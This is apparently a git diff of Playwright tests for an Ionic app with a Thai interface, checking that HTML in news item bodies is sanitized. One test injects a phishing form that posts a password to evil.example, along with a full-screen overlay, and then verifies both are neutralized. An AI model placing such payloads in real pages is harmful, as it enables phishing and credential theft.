@@ -44,9 +44,7 @@ async function scrollToEnd(page: Page, screen: string, requests: unknown[]): Pro
 async function signIn(page: Page): Promise<void> {
   await page.getByRole('button', { name: 'เมนู' }).first().click();
   await page.getByRole('button', { name: 'เข้าสู่ระบบด้วย Google' }).click();
-  // The sign-in flow's progress overlay can come up over the web account chooser and take the
-  // tap; the choice is dispatched to the entry itself, which is all this test needs of sign-in.
-  await page.getByText('สมชาย ใจดี').dispatchEvent('click');
+  await page.getByText('สมชาย ใจดี').click();
   await expect(page.getByRole('button', { name: 'ดูโปรไฟล์' })).toContainText('somchai.demo@example.com');
   await page.locator('ion-menu').evaluate((menu) => (menu as HTMLIonMenuElement).close(false));
 }
@@ -191,6 +189,66 @@ test.describe('content library', () => {
     expect(await body.locator('#broken').getAttribute('onerror')).toBeNull();
     await expect(page.locator('page-news_detail')).toBeVisible();
     expect(errors).toEqual([]);
+  });
+
+  test('a body cannot send a form nor lie over the screen, and keeps its texts', async ({ page }) => {
+    const outside: string[] = [];
+    page.on('request', (request) => {
+      if (request.url().includes('evil.example')) outside.push(request.url());
+    });
+    await page.route('**/api/json_news?*', async (route) => {
+      const reply = await route.fetch();
+      const body = await reply.json();
+      body.data[0].detail +=
+        '<form action="https://evil.example/phish"><input name="password" value="secret">' +
+        '<button id="send">ยืนยันรหัสผ่าน</button></form>' +
+        '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:red">ปิดทับ</div>';
+      await route.fulfill({ response: reply, json: body });
+    });
+    await start(page);
+    await openFromMenu(page, 'ข่าวสารและกิจกรรม');
+    await page.locator('page-news .row').first().click();
+    const detail = page.locator('page-news_detail');
+    const body = detail.locator('.content-body');
+    await expect(body).toContainText('ยืนยันรหัสผ่าน');
+    await expect(body.locator('form, input, button')).toHaveCount(0);
+    await body.getByText('ยืนยันรหัสผ่าน').click();
+
+    // The cover stays inside the body's box; the header's controls still take a tap.
+    const [box, cover] = await Promise.all([body.boundingBox(), body.locator('#cover').boundingBox()]);
+    expect(cover!.y).toBeGreaterThanOrEqual(box!.y - 1);
+    expect(cover!.y + cover!.height).toBeLessThanOrEqual(box!.y + box!.height + 1);
+    await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
+    await expect(page.locator('ion-alert')).toContainText('คุณไม่ได้เข้าสู่ระบบ');
+    expect(page.url()).not.toContain('evil.example');
+    expect(outside).toEqual([]);
+  });
+
+  test('the signed-out share alert closed by Escape, the backdrop or back opens no menu and no sheet', async ({
+    page,
+  }) => {
+    await start(page);
+    await openFromMenu(page, 'อินโฟกราฟิก');
+    await page.locator('page-infographic .row').first().click();
+    const detail = page.locator('page-infographic_detail');
+    await expect(detail.locator('.content-title')).toBeVisible();
+    await page.waitForTimeout(500);
+    const alert = page.locator('ion-alert');
+    const ways: [string, () => Promise<unknown>][] = [
+      ['Escape', () => page.keyboard.press('Escape')],
+      ['the backdrop', () => alert.locator('ion-backdrop').click({ position: { x: 8, y: 8 } })],
+      ['the back button', () => pressBack(page)],
+    ];
+    for (const [way, close] of ways) {
+      await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
+      await expect(alert, way).toContainText('คุณไม่ได้เข้าสู่ระบบ');
+      await close();
+      await expect(alert, way).toHaveCount(0);
+      await page.waitForTimeout(400);
+      await expect(page.locator('ion-menu'), way).not.toHaveClass(/show-menu/);
+      await expect(page.locator('vora-share-sheet'), way).toHaveCount(0);
+      await expect(detail, way).toBeVisible();
+    }
   });
 
   test('sharing signed out: "ฉันเข้าใจ" shares without points, "เข้าสู่ระบบ" opens the menu', async ({ page }) => {
